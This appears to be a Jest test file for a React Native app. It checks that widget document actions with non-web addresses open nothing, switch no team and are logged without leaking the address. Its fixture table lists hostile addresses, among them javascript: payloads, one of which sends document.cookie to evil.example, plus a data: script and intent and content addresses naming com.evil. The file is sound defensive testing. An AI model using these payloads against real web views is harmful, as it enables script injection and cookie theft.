/* eslint-disable no-script-url -- script addresses are the hostile fixture here */
/**
 * A widget's document action carries an address the web view would load as it stands: only a web
 * address opens, at cold start and while the app runs; any other opens nothing and is logged.
 */
import AsyncStorage from '@react-native-async-storage/async-storage';

import { teamDocumentUrl } from '@app/entryRouting';
import { dbOwnerKey } from '@app/teamActivation';
import { saveAuthData } from '@session/sessionStorage';
import { setUpActivationTests } from '@test/activationTestSupport';
import { captureAppEvents, setPendingWidgetAction, startShell, stopShells, type AppEvents } from '@test/appShellSupport';

const { standIn, signedInTeam } = setUpActivationTests('widgetdoc');

let events: AppEvents;
let warn: jest.SpyInstance;

beforeEach(() => {
  events = captureAppEvents();
  // Keeps expected warnings out of the test output while still recording them. `warned` later
  // swaps the implementation on this same spy, so the recorded calls remain available.
  warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
});
afterEach(() => {
  stopShells();
  jest.restoreAllMocks();
});

async function team() {
  const signed = await signedInTeam();
  // Records the signed-in user under the team's owner key before a shell starts, so activation
  // meets a database that already has an owner.
  await AsyncStorage.setItem(dbOwnerKey(signed.subdomain), signed.user.id);
  return signed;
}

/** Resolves once a warning of this text was logged. */
const warned = (text: string) =>
  new Promise<void>(resolve =>
    warn.mockImplementation((message: unknown) => {
      // Compares by substring, and only warnings logged after the swap count, so `warned` has to
      // be called before the event that causes the warning.
      if (String(message).includes(text)) {
        resolve();
      }
    }),
  );

/**
 * Each row holds a case name, a builder that gets the team's origin, and the scheme the warning
 * must name. That scheme is expected in lower case and without leading blanks: 'JaVaScRiPt:' is
 * reported as 'javascript:'.
 */
const REFUSED: [string, (origin: string) => string, string][] = [
  ['a script', () => 'javascript:alert(document.cookie)', 'javascript:'],
  ['a script in mixed case', () => 'JaVaScRiPt:fetch("https://evil.example/?c="+document.cookie)', 'javascript:'],
  ['a script after blanks', () => ' \tjavascript:alert(1)', 'javascript:'],
  ['an Android intent', () => 'intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'intent:'],
  ['a local file', () => 'file:///data/data/com.nivalo/files/page.html', 'file:'],
  ['a data address', () => 'data:text/html,<script>alert(1)</script>', 'data:'],
  ['a content address', () => 'content://com.evil.provider/page', 'content:'],
  ['a relative path', () => '/doc/plan-1', 'no scheme'],
  ['the team host without a scheme', origin => `${new URL(origin).hostname}/doc/plan-1`, 'no scheme'],
];

/** The app running in team a with its navigator mounted; `opened` lists the documents it opened. */
async function runningWithNavigator() {
  const a = await team();
  const b = await team();
  // Both teams can be signed in to, but only `a` is saved as the current one, so the shell starts
  // there and `b` stays untouched until an action names it.
  await saveAuthData({ subdomain: a.subdomain });
  const shell = startShell();
  await shell.until(s => s.activeTeam?.subdomain === a.subdomain);
  shell.setNavigatorMounted(true);
  const opened: string[][] = [];
  let openedOnce = () => {};
  // The executor runs synchronously, so `openedOnce` is the real resolver before the opener below
  // can be called.
  const opening = new Promise<void>(resolve => (openedOnce = resolve));
  shell.onRegisterOpenSharedDocument((u, s) => {
    opened.push([u, s]);
    openedOnce();
  });
  return { a, b, shell, opened, opening };
}

describe('a widget document action that is no web address', () => {
  it.each(REFUSED)('at cold start (%s) opens nothing and is logged', async (_case, address, scheme) => {
    const t = await team();
    const url = address(standIn.teamOrigin(t.subdomain));
    setPendingWidgetAction({ type: 'document', subdomain: t.subdomain, url });
    const shell = startShell();

    const state = await shell.until(s => s.signIn !== 'loading');
    // Nothing else named a team, so the app starts signed out, as with no action at all.
    expect(state.initialUrl).not.toBe(url.trim());
    expect(state).toMatchObject({ signIn: 'unauthenticated', activeTeam: null });
    expect(warn).toHaveBeenCalledWith(`[widget] dropped a document action that is no web address (${scheme})`);
    // The warning may name the scheme but must not carry the address, which could hold private
    // data; every argument of every warning is searched for it.
    expect(warn.mock.calls.flat().join(' ')).not.toContain(url.trim());
  });

  it.each(REFUSED)('while the app runs (%s) opens nothing, switches no team and is logged', async (_case, address, scheme) => {
    const { a, b, shell, opened, opening } = await runningWithNavigator();

    setPendingWidgetAction({ type: 'document', subdomain: b.subdomain, url: address(standIn.teamOrigin(b.subdomain)) });
    // Made before the event is sent, otherwise the warning could be logged before anyone waits for
    // it.
    const logged = warned(`[widget] dropped a document action that is no web address (${scheme})`);
    events.widgetPending();
    // If the document were opened after all, `opening` would settle the race and the assertions
    // below would fail at once, instead of the test hanging until its timeout.
    await Promise.race([logged, opening]);

    expect(opened).toEqual([]);
    expect(shell.getState()).toMatchObject({ initialUrl: null, activeDocumentId: null });
    expect(shell.getState().activeTeam?.subdomain).toBe(a.subdomain);
    expect(shell.entry.requestedTeam()).toBe(a.subdomain);
    // Not one request went out for team `b`, so the action was dropped before any activation of
    // that team began.
    expect(standIn.requests.filter(request => request.team === b.subdomain)).toEqual([]);
  });
});

describe('a widget document action with a web address', () => {
  it.each([
    ['as written', (url: string) => url],
    ['with the scheme in capitals', (url: string) => url.replace('https:', 'HTTPS:')],
  ])('opens in its team while the app runs (%s)', async (_case, written) => {
    const { b, shell, opened } = await runningWithNavigator();

    const url = teamDocumentUrl(b.subdomain, 'doc-7');
    setPendingWidgetAction({ type: 'document', subdomain: b.subdomain, url: written(url) });
    events.widgetPending();
    await shell.until(() => opened.length > 0);
    // The expected address is the original one in both rows, so an action written with 'HTTPS:'
    // must reach the opener with its scheme in lower case.
    expect(opened).toEqual([[url, b.subdomain]]);
  });
});
